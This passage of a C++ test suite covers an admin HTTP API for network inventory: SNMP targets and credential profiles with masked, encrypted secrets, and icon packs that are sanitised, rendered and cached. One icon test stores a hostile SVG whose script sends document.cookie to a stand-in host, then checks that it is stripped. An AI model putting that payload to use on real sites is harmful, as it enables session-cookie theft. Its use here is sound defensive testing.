  EXPECT_EQ(One("SELECT description FROM srlg WHERE id = $1::uuid", store::postgres::Args(id)), "kept");
  upd = Call("PUT", "/srlgs/" + id, {{"member_link_ids", json::array()}});
  EXPECT_EQ(upd.body["member_link_ids"], json::array());
  EXPECT_EQ(upd.body["name"], "conduit-b");

  Reply list = Call("GET", "/srlgs?network_id=" + c.network);
  ASSERT_EQ(list.status, 200);
  ASSERT_EQ(list.body.size(), 2u);
  EXPECT_EQ(list.body[0]["name"], "conduit-b");
  EXPECT_EQ(Call("GET", "/srlgs/for-simulation").Message(), "network_id query parameter is required");
  EXPECT_EQ(Call("GET", "/srlgs?network_id=bogus").status, 400);
  EXPECT_EQ(Call("GET", "/srlgs/00000000-0000-4000-8000-000000000009/members").body, json::array());
  EXPECT_EQ(Call("DELETE", "/srlgs/" + id).status, 204);
  Reply gone = Call("DELETE", "/srlgs/" + id);
  EXPECT_EQ(gone.status, 404);
  EXPECT_EQ(gone.Message(), "srlg not found");
}

// ---- SNMP targets and profiles ----

TEST_F(AdminHTTP, SNMPSecretsAreEncipheredAtRestAndMaskedInEveryAnswer) {
  Chain c = MakeChain(65070);
  std::string dev = AddDevice("127.20.0.1", c.area);
  const std::string community = "rack-room-community-7";
  const std::string auth_pass = "auth-pass-phrase-42";
  Reply created = Call("POST", "/snmp-targets",
                       {{"device_id", dev}, {"hostname", "127.20.0.1"}, {"version", "2c"}, {"community", community},
                        {"v3_config", {{"username", "poller"}, {"auth_protocol", "sha-256"}, {"auth_pass", auth_pass}}}});
  ASSERT_EQ(created.status, 201) << created.raw;
  std::string id = created.body["id"];
  EXPECT_EQ(created.body["version"], "v2c");
  EXPECT_EQ(created.body["port"], 161);
  EXPECT_EQ(created.body["enabled"], true);
  EXPECT_EQ(created.body["community"], "***");
  EXPECT_EQ(created.body["v3_config"]["auth_pass"], "***");
  EXPECT_EQ(created.body["v3_config"]["user"], "poller");
  EXPECT_EQ(created.body["v3_config"]["auth_proto"], "sha-256");

  // At rest: enciphered forms only.
  std::string row = One("SELECT row_to_json(t)::text FROM snmp_target t WHERE id = $1::uuid", store::postgres::Args(id));
  EXPECT_EQ(row.find(community), std::string::npos) << row;
  EXPECT_EQ(row.find(auth_pass), std::string::npos) << row;
  EXPECT_EQ(One("SELECT left(community, 4) FROM snmp_target WHERE id = $1::uuid", store::postgres::Args(id)), "enc:");
  EXPECT_EQ(One("SELECT left(v3_config->>'auth_pass', 4) FROM snmp_target WHERE id = $1::uuid",
                store::postgres::Args(id)),
            "enc:");

  for (const std::string& path : {"/snmp-targets/" + id, std::string("/snmp-targets")}) {
    Reply r = Call("GET", path);
    ASSERT_EQ(r.status, 200) << r.raw;
    EXPECT_EQ(r.raw.find(community), std::string::npos) << path;
    EXPECT_EQ(r.raw.find(auth_pass), std::string::npos) << path;
    EXPECT_NE(r.raw.find("\"***\""), std::string::npos) << path;
  }
  // "***" and an empty community keep the stored one; "***" keeps the pass phrase.
  Reply kept = Call("PUT", "/snmp-targets/" + id,
                    {{"community", "***"}, {"v3_config", {{"user", "poller"}, {"auth_pass", "***"}}}});
  ASSERT_EQ(kept.status, 200) << kept.raw;
  auto stored = DB().GetSNMPTarget(bg, id);
  ASSERT_TRUE(stored);
  EXPECT_EQ(stored->Community, community);
  ASSERT_TRUE(stored->V3Config);
  EXPECT_EQ(stored->V3Config->AuthPass, auth_pass);
  EXPECT_EQ(kept.raw.find(community), std::string::npos);

  Reply toggled = Call("POST", "/snmp-targets/" + id + "/toggle");
  EXPECT_EQ(toggled.body["enabled"], false);
  EXPECT_EQ(toggled.body["community"], "***");

  struct Case {
    json body;
    int status;
    std::string message;
  } refused[] = {
      {{{"device_id", dev}, {"hostname", "h"}}, 409, "device already has an SNMP target"},
      {{{"device_id", dev}, {"hostname", "h"}, {"version", "V3"}}, 400, "invalid version: use v2c or v3"},
      // Every poll refuses SNMPv1, so the API does too.
      {{{"device_id", dev}, {"hostname", "h"}, {"version", "v1"}}, 400, "invalid version: use v2c or v3"},
      {{{"device_id", dev}, {"hostname", "h"}, {"version", "1"}}, 400, "invalid version: use v2c or v3"},
      {{{"device_id", dev}, {"hostname", "h"}, {"version", "v3"}, {"v3_config", json::object()}}, 400,
       "v3_config with a user is required for version v3"},
      {{{"device_id", dev}, {"hostname", "h"}, {"v3_config", {{"user", "u"}, {"priv_proto", "AES128C"}}}}, 400,
       "invalid v3 priv_proto: use DES or AES/AES-192/AES-256/AES-192C/AES-256C"},
      {{{"device_id", dev}, {"hostname", "h"}, {"v3_config", {{"user", "u"}, {"auth_proto", "SHA1"}}}}, 400,
       "invalid v3 auth_proto: use MD5 or SHA/SHA-224/SHA-256/SHA-384/SHA-512"},
      {{{"hostname", "h"}}, 400, "device_id is required"},
      {{{"device_id", "00000000-0000-4000-8000-00000000000a"}, {"hostname", "h"}}, 404, "device not found"},
      {{{"device_id", dev}, {"hostname", "h"}, {"port", "161"}}, 400, "invalid type for port: expected integer"},
  };
  for (const auto& k : refused) {
    Reply r = Call("POST", "/snmp-targets", k.body);
    EXPECT_EQ(r.status, k.status) << k.body.dump() << ": " << r.raw;
    EXPECT_EQ(r.Message(), k.message);
  }
  Reply to_v1 = Call("PUT", "/snmp-targets/" + id, {{"version", "v1"}});
  EXPECT_EQ(to_v1.status, 400) << to_v1.raw;
  EXPECT_EQ(to_v1.Message(), "invalid version: use v2c or v3");
  EXPECT_EQ(DB().GetSNMPTarget(bg, id)->Version, "v2c") << "nothing written";
  EXPECT_EQ(Call("GET", "/snmp-targets/00000000-0000-4000-8000-00000000000b").status, 404);
  EXPECT_EQ(Call("DELETE", "/snmp-targets/00000000-0000-4000-8000-00000000000b").body, json({{"status", "deleted"}}));
}

TEST_F(AdminHTTP, NetworkEnrichmentSummary) {
  Chain c = MakeChain(65076);
  std::string dev = AddDevice("127.22.0.1", c.area);
  store::SNMPTarget t;
  t.DeviceID = dev;
  t.Hostname = "127.22.0.1";
  t.Port = 161;
  t.Version = "v2c";
  t.Enabled = true;
  ASSERT_TRUE(DB().CreateSNMPTarget(bg, t));
  Reply r = Call("GET", "/networks/" + c.network + "/enrichment-summary");
  ASSERT_EQ(r.status, 200) << r.raw;
  json want_keys = json::array({"network_id", "total_devices", "devices_with_snmp", "snmp_active", "snmp_stale",
                                "snmp_errored", "snmp_disabled", "router_targets", "router_active",
                                "l2_neighbor_count", "l2_unresolved_count"});
  for (const auto& k : want_keys) EXPECT_TRUE(r.body.contains(k.get<std::string>())) << k << " " << r.raw;
  EXPECT_EQ(r.body["network_id"], c.network);
  EXPECT_EQ(r.body["devices_with_snmp"], 1);
  EXPECT_EQ(r.body["snmp_stale"], 1) << "never polled";
  EXPECT_FALSE(r.body.contains("last_poll_at"));
  Reply missing = Call("GET", "/networks/00000000-0000-4000-8000-0000000000cc/enrichment-summary");
  EXPECT_EQ(missing.status, 404);
  EXPECT_EQ(missing.Message(), "network not found");
}

TEST_F(AdminHTTP, PollerStatusWritesTouchOnlyTheirColumns) {
  Chain c = MakeChain(65075);
  std::string dev = AddDevice("127.21.0.1", c.area);
  store::SNMPTarget bare;
  bare.Hostname = "127.21.0.1";
  bare.Port = 161;
  bare.Version = "v2c";
  bare.Enabled = true;
  ASSERT_TRUE(DB().CreateSNMPTarget(bg, bare));
  ASSERT_TRUE(DB().BindSNMPTargetDevice(bg, bare.ID, dev));
  auto row = [&](const char* expr) {
    return One(std::string("SELECT (") + expr + ")::text FROM snmp_target WHERE id = $1::uuid",
               store::postgres::Args(bare.ID));
  };
  EXPECT_EQ(row("device_id"), dev);
  ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, true, "", 12));
  EXPECT_EQ(row("interfaces_found"), "12");
  std::string discovered = row("last_discovery_at");
  ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, true, "", -1));
  EXPECT_EQ(row("interfaces_found"), "12");
  EXPECT_EQ(row("last_discovery_at"), discovered);
  for (int i = 0; i < 3; ++i) ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, false, "timeout", 0));
  EXPECT_EQ(row("consecutive_failures || ' ' || last_error"), "3 timeout");
  ASSERT_TRUE(DB().UpdateSNMPTargetStatus(bg, bare.ID, true, "", -1));
  EXPECT_EQ(row("consecutive_failures::text || ' ' || (last_error IS NULL)::text"), "0 true");
  ASSERT_TRUE(DB().UpdateSNMPTargetEffectiveIntervals(bg, {{bare.ID, 600}}));
  EXPECT_EQ(row("effective_interval_seconds"), "600");
  ASSERT_TRUE(DB().UpdateSNMPTargetEffectiveIntervals(bg, {}));
  ASSERT_TRUE(DB().UpdateSNMPTargetHostByDevice(bg, dev, "127.21.0.2"));
  EXPECT_EQ(row("hostname"), "127.21.0.2");
  ASSERT_TRUE(DB().DisableSNMPTarget(bg, bare.ID));
  EXPECT_EQ(row("enabled"), "false");
  auto summary = Call("GET", "/snmp-targets/summary", nullptr, &s_->operator_token);
  ASSERT_EQ(summary.status, 200) << summary.raw;
  EXPECT_EQ(summary.body["total"].get<int64_t>(), summary.body["active"].get<int64_t>() + summary.body["stale"].get<int64_t>());
}

TEST_F(AdminHTTP, CredentialProfilesRoundTripTheirMaskedSecrets) {
  Reply p = Call("POST", "/snmp-credential-profiles",
                 {{"name", Unique("v3-prof")}, {"version", "3"}, {"v3_user", "ops"}, {"v3_auth_proto", "SHA"},
                  {"v3_auth_pass", "first-pass-phrase"}, {"v3_priv_proto", "AES"}, {"v3_priv_pass", "priv-phrase-1"}});
  ASSERT_EQ(p.status, 201) << p.raw;
  std::string id = p.body["id"];
  EXPECT_EQ(p.body["version"], "v3");
  EXPECT_EQ(p.body["v3_auth_pass"], "***");
  EXPECT_EQ(p.body["v3_priv_pass"], "***");
  std::string row = One("SELECT row_to_json(p)::text FROM snmp_credential_profile p WHERE id = $1::uuid",
                        store::postgres::Args(id));
  EXPECT_EQ(row.find("first-pass-phrase"), std::string::npos) << row;
  EXPECT_EQ(row.find("priv-phrase-1"), std::string::npos) << row;

  // Reading the profile and writing the answer back unchanged keeps both secrets.
  Reply got = Call("GET", "/snmp-credential-profiles/" + id);
  ASSERT_EQ(got.status, 200);
  Reply back = Call("PUT", "/snmp-credential-profiles/" + id, got.body);
  ASSERT_EQ(back.status, 200) << back.raw;
  auto stored = DB().GetSNMPCredentialProfile(bg, id);
  ASSERT_TRUE(stored);
  EXPECT_EQ(stored->V3AuthPass, "first-pass-phrase");
  EXPECT_EQ(stored->V3PrivPass, "priv-phrase-1");
  // A new pass phrase replaces; switching to v2c clears every v3 field.
  ASSERT_EQ(Call("PUT", "/snmp-credential-profiles/" + id, {{"v3_auth_pass", "second-pass"}}).status, 200);
  EXPECT_EQ(DB().GetSNMPCredentialProfile(bg, id)->V3AuthPass, "second-pass");
  Reply v2 = Call("PUT", "/snmp-credential-profiles/" + id, {{"version", "v2c"}, {"community", "prof-community"}});
  ASSERT_EQ(v2.status, 200) << v2.raw;
  EXPECT_FALSE(v2.body.contains("v3_user"));
  EXPECT_EQ(v2.body["community"], "***");
  stored = DB().GetSNMPCredentialProfile(bg, id);
  EXPECT_EQ(stored->V3AuthPass, "");
  EXPECT_EQ(stored->Community, "prof-community");
  EXPECT_EQ(One("SELECT left(community, 4) FROM snmp_credential_profile WHERE id = $1::uuid", store::postgres::Args(id)),
            "enc:");

  struct Case {
    json body;
    std::string message;
  } refused[] = {
      {{{"version", "v2c"}, {"community", "c"}}, "name is required"},
      {{{"name", "n1"}, {"community", "c"}}, "version must be 'v2c' or 'v3'"},
      {{{"name", "n2"}, {"version", "v1"}, {"community", "c"}}, "version must be 'v2c' or 'v3'"},
      {{{"name", "n3"}, {"version", "v2c"}}, "community is required for v2c"},
      {{{"name", "n4"}, {"version", "v3"}}, "v3_user is required for v3"},
      {{{"name", "n5"}, {"version", "v2c"}, {"community", "c"}, {"v3_auth_proto", "MD4"}},
       "invalid v3_auth_proto: use MD5 or SHA/SHA-224/SHA-256/SHA-384/SHA-512"},
      {{{"name", "n6"}, {"version", "v2c"}, {"community", std::string(159, 'c')}},
       "community exceeds maximum length (158 bytes)"},
  };
  for (const auto& k : refused) {
    Reply r = Call("POST", "/snmp-credential-profiles", k.body);
    EXPECT_EQ(r.status, 400) << k.body.dump();
    EXPECT_EQ(r.Message(), k.message);
  }
  EXPECT_EQ(Call("GET", "/snmp-credential-profiles/00000000-0000-4000-8000-00000000000c").Message(),
            "credential profile not found");
}

TEST_F(AdminHTTP, BulkTargetsTakeTheirCommunityFromBodySettingOrProfile) {
  Chain c = MakeChain(65080);
  // Two areas that share a device; synthetic router IDs and collectors are skipped.
  auto area2 = Call("POST", c.Path(3) + "/areas", {{"area_id", "0.0.0.2"}});
  ASSERT_EQ(area2.status, 201);
  std::string shared = AddDevice("127.30.0.1", c.area);
  One("INSERT INTO device_area_membership (device_id, area_id) VALUES ($1::uuid, $2::uuid) RETURNING id::text",
      store::postgres::Args(shared, std::string(area2.body["id"])));
  AddDevice("198.18.0.5", c.area);
  AddDevice("198.19.255.1", c.area);
  AddDevice("127.30.0.2", c.area, true);
  std::string plain = AddDevice("127.30.0.3", std::string(area2.body["id"]));

  // No community anywhere: refused, nothing created.
  (void)DB().Exec(bg, "DELETE FROM system_setting WHERE key = 'snmp.default_community'");
  Reply none = Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}});
  EXPECT_EQ(none.status, 400) << none.raw;
  EXPECT_EQ(One("SELECT COUNT(*)::text FROM snmp_target WHERE device_id IN ($1::uuid, $2::uuid)",
                store::postgres::Args(shared, plain)),
            "0");

  ASSERT_TRUE(DB().SetSystemSetting(bg, "snmp.default_community", "site-default"));
  Reply made = Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}});
  ASSERT_EQ(made.status, 200) << made.raw;
  EXPECT_EQ(made.body, json({{"created", 2}}));
  auto t = DB().GetSNMPTargetByDevice(bg, shared);
  ASSERT_TRUE(t && *t);
  EXPECT_EQ((*t)->Community, "site-default");
  EXPECT_EQ((*t)->Hostname, "127.30.0.1");
  // Again: everything already has a target.
  EXPECT_EQ(Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}}).body, json({{"created", 0}}));

  // A network's default profile: its version, no community.
  Reply prof = Call("POST", "/snmp-credential-profiles",
                    {{"name", Unique("bulk")}, {"version", "v3"}, {"v3_user", "bulk"}});
  ASSERT_EQ(prof.status, 201);
  ASSERT_EQ(Call("PUT", c.Path(0), {{"snmp_credential_profile_id", prof.body["id"]}}).status, 200);
  std::string later = AddDevice("127.30.0.4", c.area);
  ASSERT_EQ(Call("POST", "/snmp-targets/auto-discover", {{"network_id", c.network}}).body, json({{"created", 1}}));
  t = DB().GetSNMPTargetByDevice(bg, later);
  ASSERT_TRUE(t && *t);
  EXPECT_EQ((*t)->Version, "v3");
  EXPECT_EQ((*t)->Community, "");
  EXPECT_EQ((*t)->CredentialProfileID, prof.body["id"]);
  // A null clears the reference again.
  Reply cleared = Call("PUT", c.Path(0), {{"snmp_credential_profile_id", nullptr}});
  EXPECT_FALSE(cleared.body.contains("snmp_credential_profile_id") && !cleared.body["snmp_credential_profile_id"].is_null());
  (void)DB().Exec(bg, "DELETE FROM system_setting WHERE key = 'snmp.default_community'");

  Reply uncovered = Call("GET", "/snmp-targets/uncovered");
  EXPECT_EQ(uncovered.Message(), "network_id is required");
}

TEST_F(AdminHTTP, DiscoveryTriggerPublishesOrAnswers503WithoutABus) {
  Subscriber sub(*s_->bus, bus::kSNMPDiscoverNowSubject);
  Reply r = Call("POST", "/snmp/discover-now", nullptr, &s_->engineer_token);
  EXPECT_EQ(r.status, 202) << r.raw;
  EXPECT_TRUE(sub.WaitFor("{\"all\":true}"));
  Reply no_bus = Call("POST", "/snmp/discover-now", nullptr, nullptr, false);
  EXPECT_EQ(no_bus.status, 503);
  EXPECT_EQ(no_bus.Message(), "message bus not available");
}

// ---- icon packs ----

// A second server over the fixture's store and bus whose icon renderer runs a fake
// converter (a shell script): the fixture's own servers keep the wiring of the role.
class FakeConverterServer {
 public:
  FakeConverterServer(store::Store& st, const auth::Config& cfg, bus::MessageBus* b, const std::string& name,
                      const std::string& script_body) {
    script_ = ::testing::TempDir() + "/adminhttp-" + name + "-" + std::to_string(getpid());
    std::ofstream(script_) << "#!/bin/sh\n" << script_body << "\n";
    chmod(script_.c_str(), 0700);
    ServerOptions opts;
    opts.bus = b;
    opts.icon_converter = script_;
    logging::Options quiet;
    quiet.level = logging::Level::kError;
    auto srv = Server::New(st, cfg, opts, config::APIConfig{}, logging::Logger(quiet));
    EXPECT_TRUE(srv);
    if (!srv) return;
    server_ = std::move(*srv);
    auto l = httpd::Listen("127.0.0.1:0", server_->Router());
    EXPECT_TRUE(l) << l.error().message();
    if (!l) return;
    listener_ = std::move(*l);
    listener_->Start();
  }
  ~FakeConverterServer() {
    if (listener_) (void)listener_->Shutdown(std::chrono::seconds(2));
    listener_.reset();
    server_.reset();
    ::unlink(script_.c_str());
  }
  std::string URL(const std::string& path) const {
    return "http://127.0.0.1:" + std::to_string(listener_ ? listener_->Port() : 0) + "/api/v1" + path;
  }
  int64_t Runs() { return server_ ? server_->IconRenderer().Runs() : -1; }

 private:
  std::string script_;
  std::unique_ptr<Server> server_;
  std::unique_ptr<httpd::Server> listener_;
};

// Ten requests at once with curl; the answers' bodies in request order.
std::vector<std::string> TenAtOnce(const std::string& url, const std::string& token) {
  std::string dir = ::testing::TempDir() + "/adminhttp-ten-" + std::to_string(getpid());
  std::string cmd = "mkdir -p " + dir + " && for i in 0 1 2 3 4 5 6 7 8 9; do curl -s -o " + dir + "/$i.png -b " +
                    ShellQuote("lantix_access=" + token) + " " + ShellQuote(url) + " & done; wait; echo done";
  EXPECT_NE(testutil::CommandOutput(cmd).find("done"), std::string::npos);
  std::vector<std::string> out;
  for (int i = 0; i < 10; ++i) out.push_back(ReadFile(dir + "/" + std::to_string(i) + ".png"));
  testutil::CommandOutput("rm -rf " + dir);
  return out;
}

TEST_F(AdminHTTP, IconsAreServedSanitisedAndRenderedOncePerIcon) {
  LANTIX_REQUIRE_TOOL("rsvg-convert");
  std::string pack = One("INSERT INTO icon_pack (name) VALUES ($1) RETURNING id::text",
                         store::postgres::Args(Unique("pack")));
  // A row as an older import or a restore may have left it: with script and handlers.
  const std::string hostile =
      R"~(<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 64 32" onload="steal()">)~"
      R"~(<script>fetch('https://x.invalid/'+document.cookie)</script>)~"
      R"~(<rect width="64" height="32" fill="#2ca02c"/><a href="javascript:steal()"><circle r="4"/></a></svg>)~";
  std::string icon = One(
      "INSERT INTO icon_pack_icon (pack_id, name, svg_data, width, height) VALUES ($1::uuid, 'Router', $2, 64, 32) "
      "RETURNING id::text",
      store::postgres::Args(pack, hostile));
  std::string base = "/icon-packs/" + pack + "/icons/" + icon;

  Reply svg = Call("GET", base + "/svg", nullptr, &s_->operator_token);
  ASSERT_EQ(svg.status, 200) << svg.raw;
  for (const char* h : {"Content-Type: image/svg+xml", "Content-Security-Policy: default-src 'none'; style-src 'unsafe-inline'",
                        "X-Content-Type-Options: nosniff", "Cache-Control: private"}) {
    EXPECT_NE(svg.headers.find(h), std::string::npos) << h << "\n" << svg.headers;
  }
  for (const char* gone : {"script", "onload", "steal", "x.invalid"}) EXPECT_EQ(svg.raw.find(gone), std::string::npos) << svg.raw;
  EXPECT_NE(svg.raw.find("width=\"64\" height=\"32\""), std::string::npos) << svg.raw;

  auto be32 = [](const std::string& png, size_t at) {
    return (uint32_t(uint8_t(png[at])) << 24) | (uint32_t(uint8_t(png[at + 1])) << 16) |
           (uint32_t(uint8_t(png[at + 2])) << 8) | uint32_t(uint8_t(png[at + 3]));
  };
  // The server as the role wires it: its default converter renders the icon once.
  iconrender::Renderer& real = s_->server->IconRenderer();
  const int64_t runs0 = real.Runs();
  Reply png = Call("GET", base + "/png", nullptr, &s_->operator_token);
  ASSERT_EQ(png.status, 200) << png.raw;
  ASSERT_GT(png.raw.size(), 24u);
  EXPECT_EQ(png.raw.substr(1, 3), "PNG");
  EXPECT_NE(png.raw, iconrender::FallbackPNG());
  EXPECT_EQ(be32(png.raw, 16), 256u);
  EXPECT_EQ(be32(png.raw, 20), 128u);
  EXPECT_EQ(real.Runs(), runs0 + 1);
  EXPECT_EQ(Call("GET", base + "/png").raw, png.raw);
  EXPECT_EQ(real.Runs(), runs0 + 1);

  // Ten requests at once for an uncached PNG meet in one converter run (a converter
  // slow enough that they do).
  {
    FakeConverterServer slow(DB(), s_->cfg, s_->bus.get(), "slow-rsvg", "sleep 1\nexec rsvg-convert \"$@\"");
    auto answers = TenAtOnce(slow.URL(base + "/png"), s_->admin_token);
    EXPECT_EQ(slow.Runs(), 1);
    for (int i = 0; i < 10; ++i) EXPECT_EQ(answers[i], png.raw) << i;
  }

  // The copy is stored sanitised and named after its source.
  Reply dup = Call("POST", base + "/duplicate", nullptr, &s_->engineer_token);
  ASSERT_EQ(dup.status, 201) << dup.raw;
  EXPECT_EQ(dup.body["name"], "Router (copy)");
  std::string stored = One("SELECT svg_data FROM icon_pack_icon WHERE id = $1::uuid",
                           store::postgres::Args(std::string(dup.body["id"])));
  EXPECT_EQ(stored.find("script"), std::string::npos) << stored;
  EXPECT_EQ(stored.find("onload"), std::string::npos) << stored;
  EXPECT_EQ(Call("POST", base + "/duplicate").body["name"], "Router (copy 2)");

  Reply typed = Call("PUT", base, {{"device_type", "router"}});
  EXPECT_EQ(typed.body["device_type"], "router");
  EXPECT_FALSE(Call("PUT", base, json::object()).body.contains("device_type"));
  EXPECT_EQ(Call("PUT", base, {{"device_type", 3}}).status, 400);
  EXPECT_EQ(Call("GET", "/icon-packs/" + pack + "/icons/00000000-0000-4000-8000-00000000000d/svg").status, 404);
  Reply list = Call("GET", "/icon-packs/" + pack + "/icons");
  ASSERT_EQ(list.body.size(), 3u);
  EXPECT_FALSE(list.body[0].contains("svg_data"));

  std::string builtin = One("INSERT INTO icon_pack (name, builtin) VALUES ('fixed', true) RETURNING id::text");
  Reply refused = Call("DELETE", "/icon-packs/" + builtin);
  EXPECT_EQ(refused.status, 403);
  EXPECT_EQ(refused.Message(), "cannot delete builtin icon pack");
  // The deletion drops the rendered PNGs of the pack's icons too.
  EXPECT_TRUE(real.Cached(icon));
  EXPECT_EQ(Call("DELETE", "/icon-packs/" + pack).status, 204);
  EXPECT_FALSE(real.Cached(icon));
  EXPECT_EQ(Call("GET", base + "/png").status, 404);
}

// Built-in icons as PNG: one rendering for concurrent requests, cached under the pack
// as written, refusals for bad input, the grey square when the converter fails, and a
// full cache that still serves.
TEST_F(AdminHTTP, BuiltinIconPNGsRenderOnceAndFallBack) {
  LANTIX_REQUIRE_TOOL("rsvg-convert");
  const std::string path = "/icon-packs/builtin/cisco/icons/switch/png?color=%2310B981";
  iconrender::Renderer& real = s_->server->IconRenderer();
  std::string first;
  {
    FakeConverterServer slow(DB(), s_->cfg, s_->bus.get(), "slow-rsvg", "sleep 1\nexec rsvg-convert \"$@\"");
    auto answers = TenAtOnce(slow.URL(path), s_->admin_token);
    EXPECT_EQ(slow.Runs(), 1);
    first = answers[0];
    ASSERT_GT(first.size(), 24u);
    EXPECT_EQ(first.substr(1, 3), "PNG");
    for (int i = 1; i < 10; ++i) EXPECT_EQ(answers[i], first) << i;
  }
  // The cache is the process's: the server wired as the role wires it serves the same
  // picture without rendering.
  const int64_t runs0 = real.Runs();
  Reply again = Call("GET", path, nullptr, &s_->operator_token);
  EXPECT_EQ(again.status, 200);
  EXPECT_EQ(again.raw, first);
  EXPECT_EQ(real.Runs(), runs0);
  // "industrial" is another key: the cache is keyed by the pack as written.
  Reply industrial = Call("GET", "/icon-packs/builtin/industrial/icons/switch/png?color=%2310B981");
  EXPECT_EQ(industrial.status, 200);
  EXPECT_NE(industrial.raw, iconrender::FallbackPNG());
  EXPECT_EQ(real.Runs(), runs0 + 1);
  Reply router = Call("GET", "/icon-packs/builtin/default/icons/router/png", nullptr, &s_->operator_token);
  EXPECT_EQ(router.status, 200);
  EXPECT_EQ(router.raw.substr(1, 3), "PNG");
  EXPECT_NE(router.raw, iconrender::FallbackPNG());

  struct Bad {
    const char* path;
    int status;
    const char* message;
  } bad[] = {{"/icon-packs/builtin/cisco/icons/switch/png?color=10B981", 400, "color must be #RRGGBB"},
             {"/icon-packs/builtin/cisco/icons/switch/png?color=%23abc", 400, "color must be #RRGGBB"},
             {"/icon-packs/builtin/nosuch/icons/switch/png", 404, "unknown builtin icon pack"}};
  for (const auto& b : bad) {
    Reply r = Call("GET", b.path);
    EXPECT_EQ(r.status, b.status) << b.path;
    EXPECT_EQ(r.Message(), b.message) << b.path;
  }

  // A converter that fails: the grey 256-pixel square, 200, not cached.
  {
    FakeConverterServer failing(DB(), s_->cfg, s_->bus.get(), "failing-rsvg", "exit 1");
    for (int i = 0; i < 2; ++i) {
      std::string out = testutil::CommandOutput(
          "curl -s -w '\\n%{http_code}' -b " + ShellQuote("lantix_access=" + s_->admin_token) + " " +
          ShellQuote(failing.URL("/icon-packs/builtin/default/icons/firewall/png?color=%23FFFFFF")));
      ASSERT_GE(out.size(), 4u);
      EXPECT_EQ(out.substr(out.size() - 3), "200");
      EXPECT_EQ(out.substr(0, out.size() - 4), iconrender::FallbackPNG());
    }
    EXPECT_EQ(failing.Runs(), 2);
  }

  // The cache holds 512 pictures: filled through its own interface, a store of a new
  // key is dropped, and a new key is served but rendered again on every request.
  // (Any device type names a picture; unknown ones are the router.)
  for (int i = 0; i < 512; ++i) handlers::builtinIconPNGStore("default/fill-" + std::to_string(i) + "/", "png");
  handlers::builtinIconPNGStore("default/past-the-bound/", "png");
  EXPECT_FALSE(handlers::builtinIconPNGLoad("default/past-the-bound/"));
  EXPECT_EQ(handlers::builtinIconPNGLoad("cisco/switch/#10B981"), first) << "entries are never evicted";
  const int64_t runs1 = real.Runs();
  Reply over1 = Call("GET", "/icon-packs/builtin/default/icons/one-too-many/png");
  Reply over2 = Call("GET", "/icon-packs/builtin/default/icons/one-too-many/png");
  EXPECT_EQ(over1.status, 200);
  EXPECT_EQ(over1.raw.substr(1, 3), "PNG");
  EXPECT_NE(over1.raw, iconrender::FallbackPNG());
  EXPECT_EQ(over2.raw, over1.raw);
  EXPECT_EQ(real.Runs(), runs1 + 2);
}

// A stencil upload: icons in master order with guessed types, sanitised, one audit
// row; refusals name what is wrong and store nothing.
TEST_F(AdminHTTP, StencilImportSanitisesAndRefusesBadUploads) {
  auto read = [](const std::string& name) {
    return ReadFile(std::string(testutil::SourceDir()) + "/testdata/vsdx/" + name);
  };
  std::string drawing = read("testfile1.vsdx");
  auto vf = vsdx::VisioFile::OpenBytes(drawing);
  ASSERT_TRUE(vf);
  while (!(*vf)->Pages.empty()) (*vf)->RemovePageByIndex(0);
  std::vector<std::string> master_names;
  for (const auto& m : (*vf)->MasterPages) master_names.push_back(m->Name());
  ASSERT_FALSE(master_names.empty());
  auto stencil = (*vf)->SaveVsdxBytes();
  ASSERT_TRUE(stencil);
  auto b64 = [](std::string_view bytes) { return EncodeBase64(std::vector<uint8_t>(bytes.begin(), bytes.end())); };

  std::string name = Unique("stencil");
  Reply ok = Call("POST", "/icon-packs/import", {{"name", name}, {"data", b64(*stencil)}}, &s_->engineer_token);
  ASSERT_EQ(ok.status, 201) << ok.raw;
  ASSERT_TRUE(ok.body["icons"].is_array());
  ASSERT_GT(ok.body["icons"].size(), 0u);
  EXPECT_EQ(ok.body["icon_count"], ok.body["icons"].size());
  size_t at = 0;
  for (const auto& icon : ok.body["icons"]) {
    std::string n = icon["name"];
    auto pos = std::find(master_names.begin() + static_cast<long>(at), master_names.end(), n);
    ASSERT_NE(pos, master_names.end()) << n << " out of master order";
    at = static_cast<size_t>(pos - master_names.begin()) + 1;
    auto guess = handlers::guessDeviceType(n);
    if (guess) {
      EXPECT_EQ(icon["device_type"], *guess) << n;
    } else {
      EXPECT_FALSE(icon.contains("device_type")) << n;
    }
    std::string svg = icon["svg_data"];
    EXPECT_TRUE(iconrender::SanitizeSVG(svg).has_value()) << n;
    EXPECT_EQ(svg.find("<script"), std::string::npos);
  }
  std::string pack_id = ok.body["id"];
  EXPECT_EQ(One("SELECT count(*)::text FROM icon_pack_icon WHERE pack_id = $1::uuid", store::postgres::Args(pack_id)),
            std::to_string(ok.body["icons"].size()));
  EXPECT_EQ(One("SELECT detail->>'icon_count' FROM audit_log WHERE entity_type = 'icon_pack' AND action = 'create' "
                "AND entity_id = $1",
                store::postgres::Args(pack_id)),
            std::to_string(ok.body["icons"].size()));

  EXPECT_EQ(guessDeviceTypes({"Core Router", "Edge Switch", "Laptop AP", "Widget"}),
            (std::vector<std::string>{"router", "switch", "access_point", ""}));

  std::string long_name(101, 'n');
  struct Bad {
    json body;
    const char* message;
  } bad[] = {{{{"name", Unique("p")}, {"data", b64(drawing)}}, "file is not a stencil (.vssx) — no master shapes found"},
             {{{"name", Unique("p")}, {"data", "not base64 !!"}}, "invalid base64 data"},
             {{{"name", ""}, {"data", b64(*stencil)}}, "name is required"},
             {{{"name", long_name}, {"data", b64(*stencil)}}, "name exceeds maximum length (100 chars)"},
             {{{"name", Unique("p")}, {"data", ""}}, "data is required (base64-encoded .vssx)"},
             {{{"name", Unique("p")}, {"data", b64("PK not a zip")}}, nullptr}};
  for (const auto& b : bad) {
    Reply r = Call("POST", "/icon-packs/import", b.body);
    EXPECT_EQ(r.status, 400) << b.body.dump().substr(0, 80) << r.raw;
    if (b.message) {
      EXPECT_EQ(r.Message(), b.message);
    } else {
      EXPECT_TRUE(r.Message().starts_with("failed to open stencil: ")) << r.Message();
    }
  }
  // A master name longer than the store holds: 400 naming it, nothing stored.
  vsdx::XMLNode master = (*vf)->MastersXML().child("Master");
  ASSERT_TRUE(master);
